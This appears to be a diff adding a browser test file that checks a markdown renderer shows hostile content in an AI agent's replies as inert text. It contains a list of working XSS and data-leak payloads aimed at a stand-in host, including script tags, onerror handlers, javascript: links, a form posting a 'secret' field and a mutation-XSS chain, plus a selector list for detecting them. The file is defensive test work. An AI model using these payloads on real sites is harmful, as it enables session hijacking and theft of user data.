@@ -1,0 +1,169 @@
+// What an agent's reply can do to the page: nothing. An agent repeats what it read anywhere.
+import type { Page } from "playwright-core";
+import { afterAll, beforeAll, beforeEach, expect, test } from "vitest";
+import { type OpenStage, openStage } from "./stage/browser";
+
+let stage: OpenStage;
+let page: Page;
+let requests: string[] = [];
+
+beforeAll(async () => {
+  stage = await openStage();
+  page = await stage.open("cards-reply/live");
+  page.on("request", (request) => requests.push(request.url()));
+  // Nothing of the tests leaves this machine.
+  await page.route(/hostile/, (route) => route.abort());
+});
+afterAll(() => stage?.close());
+beforeEach(() => {
+  requests = [];
+});
+
+const box = () => page.locator(".md");
+
+async function draw(text: string): Promise<void> {
+  await page.evaluate((words) => (window as unknown as { draw(text: string): void }).draw(words), text);
+  await page.waitForTimeout(300);
+}
+
+const EVIL = "https://hostile.example";
+const ATTACKS = [
+  "<script>document.title = 'taken'</script>",
+  `<script src="${EVIL}/a.js"></script>`,
+  `<img src="${EVIL}/pixel.png" onerror="document.title='taken'">`,
+  `<img src="x" srcset="${EVIL}/a.png 1x" onerror="document.title='taken'">`,
+  `<img src="//hostile.example/b.png"><img src="\\\\\\\\hostile.example/c.png">`,
+  `<picture><source srcset="${EVIL}/d.png"><img alt="pic"></picture>`,
+  `![p](${EVIL}/e.png) [![badge](${EVIL}/f.png)](${EVIL}/g)`,
+  `<svg onload="document.title='taken'"><image href="${EVIL}/h.png"/></svg>`,
+  `<iframe src="${EVIL}/frame"></iframe><object data="${EVIL}/o"></object><embed src="${EVIL}/e">`,
+  `<link rel="stylesheet" href="${EVIL}/s.css"><style>body { display: none }</style>`,
+  `<meta http-equiv="refresh" content="0;url=${EVIL}/m"><base href="${EVIL}/">`,
+  `<div style="position:fixed;inset:0;z-index:9999;background:url(${EVIL}/bg.png)" class="dialog" id="cover">cover</div>`,
+  `<table background="${EVIL}/t.png"><tr><td background="${EVIL}/u.png">cell</td></tr></table>`,
+  `<video src="${EVIL}/v.mp4" poster="${EVIL}/w.png" autoplay></video><audio src="${EVIL}/x.mp3" autoplay></audio>`,
+  `<form action="${EVIL}/send"><input name="secret" autofocus><textarea>t</textarea><select></select><button>Send</button></form>`,
+  `<label for="root">press</label><dialog open>d</dialog><div popover="auto" data-confirm data-path="/etc/passwd" class="file-link">p</div>`,
+  `<details open ontoggle="document.title='taken'" name="g"><summary>s</summary>d</details>`,
+  `<a href="javascript:document.title='taken'">click</a> [mark](javascript:document.title='taken')`,
+  `<a href="data:text/html,<script>1</script>" target="_blank" ping="${EVIL}/ping">data</a>`,
+  `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=document.title='taken'&gt;">`,
+  `$\\href{javascript:document.title='taken'}{x}$ and $\\includegraphics{${EVIL}/k.png}$`,
+];
+
+test("a hostile reply shows as text, and changes, loads and sends nothing", async () => {
+  const title = await page.title();
+  await draw(ATTACKS.join("\n\n"));
+  for (const link of await box().locator("a[href]:not(.web-picture)").all()) {
+    await link.dispatchEvent("click", { bubbles: true, cancelable: true });
+  }
+  await page.waitForTimeout(500);
+
+  expect(requests.filter((url) => url.includes("hostile"))).toEqual([]);
+  expect(await page.title()).toBe(title);
+  const found = await box().evaluate((element) => {
+    const bad =
+      "script, style, link, meta, base, iframe, object, embed, form, textarea, select, video, audio, source, dialog, label, [popover], [ping], [target], svg:not(.katex svg, button svg), input:not([type=checkbox])";
+    const marked = [...element.querySelectorAll("*")].filter((each) =>
+      [...each.attributes].some(
+        ({ name, value }) =>
+          name.startsWith("on") || /^(confirm|path|hint)$/.test(name.slice(5)) || /javascript:/i.test(value),
+      ),
+    );
+    const { right, bottom } = element.getBoundingClientRect();
+    return {
+      bad: [...element.querySelectorAll(bad)].map((each) => each.outerHTML),
+      marked: marked.map((each) => each.outerHTML),
+      over: element.contains(
+        document.elementFromPoint(Math.min(right + 20, innerWidth - 5), Math.min(bottom, innerHeight) - 5),
+      ),
+    };
+  });
+  expect(found).toEqual({ bad: [], marked: [], over: false });
+  const words = await box().innerText();
+  for (const seen of ["<script>document.title = 'taken'</script>", "<iframe src=", "<form action=", "cover", "cell"]) {
+    expect(words).toContain(seen);
+  }
+});
+
+test("a picture from the web comes when it is asked for", async () => {
+  await draw(`![chart](${EVIL}/chart.png)`);
+  expect(requests.filter((url) => url.includes("hostile"))).toEqual([]);
+  await box().locator("a.web-picture").click();
+  await expect.poll(() => requests).toContain(`${EVIL}/chart.png`);
+});
+
+test("an endless line is text, and the page stays quick", async () => {
+  const start = Date.now();
+  await draw("x ".repeat(1_000_000));
+  expect(await box().innerText()).toMatch(/^x x x/);
+  expect(Date.now() - start).toBeLessThan(5000);
+  expect(await box().getByText("Show all 2,000,000 characters").isVisible()).toBe(true);
+});
+
+test("a reply that grows keeps what is drawn", async () => {
+  await draw("One `a`.\n\n```ts\nconst a = 1;\n```");
+  await page.evaluate(() => Object.assign(document.querySelector(".md pre")!, { kept: true }));
+  await draw("One `a`.\n\n```ts\nconst a = 1;\n```\n\nTwo.");
+  expect(await page.evaluate(() => (document.querySelector(".md pre") as unknown as { kept: boolean }).kept)).toBe(
+    true,
+  );
+  expect(await box().locator("p").count()).toBe(2);
+  await draw("Three.");
+  expect(await box().innerText()).toBe("Three.");
+});
+
+test("code offers what can be done with it", async () => {
+  await page.context().grantPermissions(["clipboard-read", "clipboard-write"]);
+  await page.evaluate(() => {
+    const ran: string[] = [];
+    Object.assign(window, { ran });
+    window.addEventListener("qm-run-in-terminal", (event) => ran.push((event as CustomEvent).detail.text));
+  });
+  await draw("```Bash\n$ npm ci\n! npm test\n```\n\n```ts\n\tconst a  = 1;\n```\n\n```\na\nb\n```\n\n> one\n> two");
+  const runs = box().getByRole("button", { name: "Run in terminal" });
+  expect(await runs.count()).toBe(1);
+  await runs.click();
+  expect(await page.evaluate(() => (window as unknown as { ran: string[] }).ran)).toEqual(["npm ci\nnpm test"]);
+  const copied = async (nth: number) => {
+    await box().getByRole("button", { name: "Copy" }).nth(nth).click();
+    return page.evaluate(() => navigator.clipboard.readText());
+  };
+  expect(await copied(1)).toBe("\tconst a  = 1;\n");
+  expect(await copied(3)).toBe("one\ntwo");
+});
+
+test("links lead where they belong", async () => {
+  await page.evaluate(() => {
+    const opened: string[] = [];
+    Object.assign(window, { opened });
+    window.addEventListener("qm-open-file", (event) => opened.push((event as CustomEvent).detail.path));
+    window.addEventListener("qm-preview", (event) => opened.push((event as CustomEvent).detail.url));
+  });
+  const links = [
+    "/home/kim/a%20b.ts",
+    "file:///home/kim/c.ts",
+    "src/cart.ts#L4",
+    "src/cart.ts:42",
+    "//hostile.example/x",
+    `${EVIL}/y`,
+  ];
+  await draw(`${links.map((link) => `[l](${link})`).join(" ")} [foot](#far)\n\n${"word\n\n".repeat(60)}\n\n## Far`);
+  for (const link of await box().getByRole("link", { name: "l", exact: true }).all()) await link.click();
+  expect(await page.evaluate(() => (window as unknown as { opened: string[] }).opened)).toEqual([
+    "/home/kim/a b.ts",
+    "/home/kim/c.ts",
+    "src/cart.ts",
+    "src/cart.ts",
+    "http://hostile.example/x",
+    `${EVIL}/y`,
+  ]);
+  await box().getByRole("link", { name: "foot" }).click();
+  await expect
+    .poll(() =>
+      box()
+        .locator("#far")
+        .evaluate((heading) => heading.getBoundingClientRect().top < innerHeight),
+    )
+    .toBe(true);
+});
